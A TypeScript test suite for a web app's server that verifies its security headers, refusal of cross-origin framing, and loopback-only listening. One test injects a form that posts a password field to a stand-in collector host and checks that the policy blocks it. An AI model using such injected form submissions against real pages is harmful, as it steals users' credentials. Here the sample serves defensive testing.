/*
 * Checks the web build's server from the outside: the headers it sends, what a browser then
 * refuses, and the address it listens on. Most tests share one stack. The two that break the
 * policy in the app's own page start stacks of their own, because a recorded violation makes
 * closing a stack fail, and they assert that failure. The last test runs the server script as a
 * separate process and reads the address it prints.
 */
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';

import { contentSecurityPolicy, httpAllowedHosts } from '../../scripts/serve_web.mjs';
import { closeStacks, DIST, ROOT, type Stack, startStack } from '../harness.ts';

/** A page of another origin (its own port on "localhost") that draws `src` in an iframe. */
async function framingSite(src: string): Promise<{ url: string; close: () => Promise<void> }> {
  // Every request gets the same page, whatever its path. The paragraph of its own lets a test tell
  // that the outer page was drawn even when the frame was refused.
  const server = http.createServer((_req, res) => {
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(`<!doctype html><title>outra loja</title><p id="own">página de fora</p>
<iframe id="app" src="${src}" width="400" height="600"></iframe>`);
  });
  // Port 0 asks the system for a free port, which is known only once the server listens, so the
  // address is read after this wait.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://localhost:${port}/`,
    close: () =>
      new Promise((resolve) => {
        // close calls back only when the open connections have ended. Dropping them on the next
        // line keeps a connection held open by the browser from delaying it.
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}

describe('web build server', () => {
  let stack: Stack;
  before(async () => {
    stack = await startStack();
  });
  after(async () => stack?.close());

  it('sends the security headers on every answer', async () => {
    // Covers the start page, an app route with a query, a binary file and a path with a broken
    // percent escape, which cannot be decoded: an error answer must carry the headers too.
    for (const address of ['/', '/ticket-search?x=1', '/zxing_reader.wasm', '/%E0%A4%A']) {
      const res = await fetch(new URL(address, stack.appUrl));
      await res.arrayBuffer();
      const csp = res.headers.get('content-security-policy') ?? '';
      // Splits the policy into directive names and their lists of sources, so that sources are
      // compared whole. For example, "object-src 'none'" becomes the name object-src with the one
      // source 'none'.
      const directives = new Map(
        csp
          .split(';')
          .map((d) => d.trim().split(/\s+/))
          .map(([name, ...v]) => [name, v]),
      );
      assert.deepEqual(directives.get('default-src'), ["'self'"], `${address}: ${csp}`);
      assert.deepEqual(directives.get('object-src'), ["'none'"], address);
      assert.deepEqual(directives.get('base-uri'), ["'none'"], address);
      assert.deepEqual(directives.get('form-action'), ["'none'"], address);
      assert.deepEqual(directives.get('frame-ancestors'), ["'none'"], address);
      // Lets the page compile WebAssembly, which the wasm files of the build need, without
      // allowing eval of script text.
      assert.ok(directives.get('script-src')?.includes("'wasm-unsafe-eval'"), address);
      assert.ok(!directives.get('script-src')?.includes("'unsafe-inline'"), address);
      for (const source of ['https:', 'http://127.0.0.1:*', 'http://localhost:*']) {
        assert.ok(directives.get('connect-src')?.includes(source), `${address}: connect-src ${source}`);
      }
      for (const source of ["'self'", 'https:', 'data:', 'blob:']) {
        assert.ok(directives.get('img-src')?.includes(source), `${address}: img-src ${source}`);
      }
      assert.equal(res.headers.get('x-content-type-options'), 'nosniff', address);
      assert.equal(res.headers.get('referrer-policy'), 'no-referrer', address);
    }
  });

  it("lets requests and images reach the build's own http hosts, and no other", () => {
    // Picks the one directive out of the policy text. A missing directive gives an empty string,
    // which fails the match below.
    const connect = (hosts: string[]) =>
      contentSecurityPolicy(hosts)
        .split('; ')
        .find((d: string) => d.startsWith('connect-src')) ?? '';
    // The hosts are added at the end of the directive in the order given, each with plain http and
    // any port.
    assert.match(connect(['10.0.2.2', 'lab.local']), / http:\/\/10\.0\.2\.2:\* http:\/\/lab\.local:\*$/);
    // The lookahead lets the two loopback sources through and matches any other http source, so
    // with no hosts given there must be none.
    assert.doesNotMatch(connect([]), /http:\/\/(?!localhost:|127\.0\.0\.1:)/);
    assert.deepEqual(httpAllowedHosts(), [], 'none by default');
  });

  it('plays the dialog animations under the policy, from the site', async () => {
    const { page, sandbox } = stack;
    // Set up before the navigation, since the player may be fetched while the page is still
    // loading and a later wait would miss it.
    const player = page.waitForResponse((r) => r.url().endsWith('/dotlottie-player.wasm'), { timeout: 20000 });
    await page.goto(sandbox.activationLink(sandbox.issueActivationToken()));
    await page.getByText('Deseja mesmo ativar o app neste navegador?', { exact: false }).waitFor();
    assert.equal((await player).status(), 200);
    await page.getByTestId('dialog').locator('canvas').waitFor({ timeout: 20000 });
    // The player has drawn a frame: its canvas is not blank.
    await page.waitForFunction(
      () => {
        const canvas = document.querySelector('[data-testid="dialog"] canvas') as HTMLCanvasElement | null;
        // An untouched canvas reads as all zeros, so one other value shows that something was
        // drawn. While the canvas or its context is missing, pixels is undefined and the wait goes
        // on.
        const pixels = canvas?.getContext('2d')?.getImageData(0, 0, canvas.width, canvas.height).data;
        return pixels !== undefined && pixels.some((value) => value !== 0);
      },
      undefined,
      { timeout: 20000 },
    );
  });

  it('cannot be drawn inside a page of another origin', async () => {
    const site = await framingSite(stack.appUrl);
    // A context of its own: the refusal is reported by the framing page, not by the app.
    const context = await stack.browser.newContext();
    try {
      const page = await context.newPage();
      // Listening starts before the page is opened, because the browser may report the refusal
      // during the load.
      const refused = page.waitForEvent('console', {
        predicate: (m) => /frame-ancestors/.test(m.text()),
        timeout: 15000,
      });
      await page.goto(site.url);
      const drawn = page.frameLocator('#app').getByText('Ativação', { exact: true }).waitFor({ timeout: 15000 });
      // Whichever comes first decides, so the test does not have to wait out the time limit for a
      // text that should never show.
      const first = await Promise.race([refused.then(() => 'refused'), drawn.then(() => 'drawn')]);
      assert.equal(first, 'refused');
      assert.equal(await page.locator('#own').textContent(), 'página de fora');
      // The iframe still has a frame object when its content is refused, so its emptiness can be
      // checked directly.
      const frame = page.frames().find((f) => f !== page.mainFrame());
      assert.ok(frame, 'the iframe is there');
      assert.equal(await frame.locator('text=Ativação').count(), 0, 'nothing of the app is drawn in the frame');
      drawn.catch(() => undefined);
    } finally {
      await context.close();
      await site.close();
    }
  });

  it('fails the stack when a page breaks the policy', async () => {
    const probe = await startStack();
    const other = await startStack();
    // Tells the finally block whether closing was already attempted, so that the stacks are not
    // closed a second time.
    let closed = false;
    try {
      await probe.page.goto(probe.appUrl);
      await probe.page.getByText('Ativação', { exact: true }).waitFor({ timeout: 20000 });
      // An image from a plain-http host that is not loopback is refused by img-src.
      await probe.page.evaluate(() => {
        const img = document.createElement('img');
        // Names ending in .invalid are reserved and never resolve, so no real host is involved.
        img.src = 'http://example.invalid/pixel.png';
        document.body.append(img);
      });
      const deadline = Date.now() + 10000;
      // Violations reach this process some time after the page causes them, so the list is polled
      // every 50 ms for up to ten seconds. The assertion after it decides the result.
      while (probe.cspViolations.length === 0 && Date.now() < deadline) await new Promise((r) => setTimeout(r, 50));
      assert.ok(
        probe.cspViolations.some((v) => v.includes('img-src')),
        probe.cspViolations.join('\n'),
      );
      // Set before the call, because closeStacks is expected to reject and the finally block must
      // not try again after that.
      closed = true;
      // The failing stack is closed, and so is the one listed after it.
      await assert.rejects(closeStacks([probe, other]), /Content-Security-Policy/);
      for (const stack of [probe, other]) {
        assert.equal(stack.browser.isConnected(), false);
        // With nothing listening on the port any more, the connection itself fails and fetch
        // rejects.
        await assert.rejects(fetch(stack.appUrl), 'its web server is stopped');
      }
    } finally {
      // Reached only when an earlier step failed. Errors from closing are dropped so that they do
      // not hide that failure.
      if (!closed) await closeStacks([probe, other]).catch(() => undefined);
    }
  });

  it('lets no form of the page send the fields anywhere', async () => {
    const probe = await startStack();
    let closed = false;
    try {
      await probe.page.goto(probe.appUrl);
      await probe.page.getByText('Ativação', { exact: true }).waitFor({ timeout: 20000 });
      // What an injected form would do with whatever the page holds.
      const sent: string[] = [];
      // Answers in place of the network and records each request, so a form that got through would
      // show up in sent.
      await probe.context.route('https://collector.example/**', async (route) => {
        sent.push(route.request().url());
        await route.fulfill({ status: 200, body: 'ok' });
      });
      await probe.page.evaluate(() => {
        const form = document.createElement('form');
        form.action = 'https://collector.example/steal';
        form.method = 'post';
        const field = document.createElement('input');
        field.name = 'password';
        field.value = 'x';
        form.append(field);
        document.body.append(form);
        // Submits from script, without a press by the user, so the policy is what has to stop it.
        form.submit();
      });
      const deadline = Date.now() + 10000;
      while (probe.cspViolations.length === 0 && Date.now() < deadline) await new Promise((r) => setTimeout(r, 50));
      assert.ok(
        probe.cspViolations.some((v) => v.includes('form-action')),
        probe.cspViolations.join('\n'),
      );
      assert.deepEqual(sent, []);
      // A form that went through would also have taken the page to the other origin.
      assert.equal(new URL(probe.page.url()).origin, new URL(probe.appUrl).origin);
      closed = true;
      await assert.rejects(closeStacks([probe]), /Content-Security-Policy/);
    } finally {
      if (!closed) await closeStacks([probe]).catch(() => undefined);
    }
  });

  it('listens on the loopback address unless told otherwise', async () => {
    const child = spawn('node', [path.join(ROOT, 'scripts', 'serve_web.mjs'), DIST, '0'], {
      stdio: ['ignore', 'pipe', 'inherit'],
      env: { ...process.env, WEB_HOST: '' },
    });
    try {
      // Settles on whichever comes first: output, the time limit or an early exit. Later events
      // change nothing, including the exit caused by the kill below.
      const line = await new Promise<string>((resolve, reject) => {
        const timer = setTimeout(() => reject(new Error('the server printed no address')), 10000);
        child.stdout.on('data', (chunk: Buffer) => {
          clearTimeout(timer);
          resolve(chunk.toString());
        });
        child.on('exit', (code) => reject(new Error(`the server exited with ${code}`)));
      });
      // The port was asked for as 0, so the pattern fixes only the address and accepts whichever
      // port the system chose.
      assert.match(line, /^web build at http:\/\/127\.0\.0\.1:\d+/);
    } finally {
      // Runs after a failure as well, so the server process does not outlive the test.
      child.kill('SIGTERM');
    }
  });
});
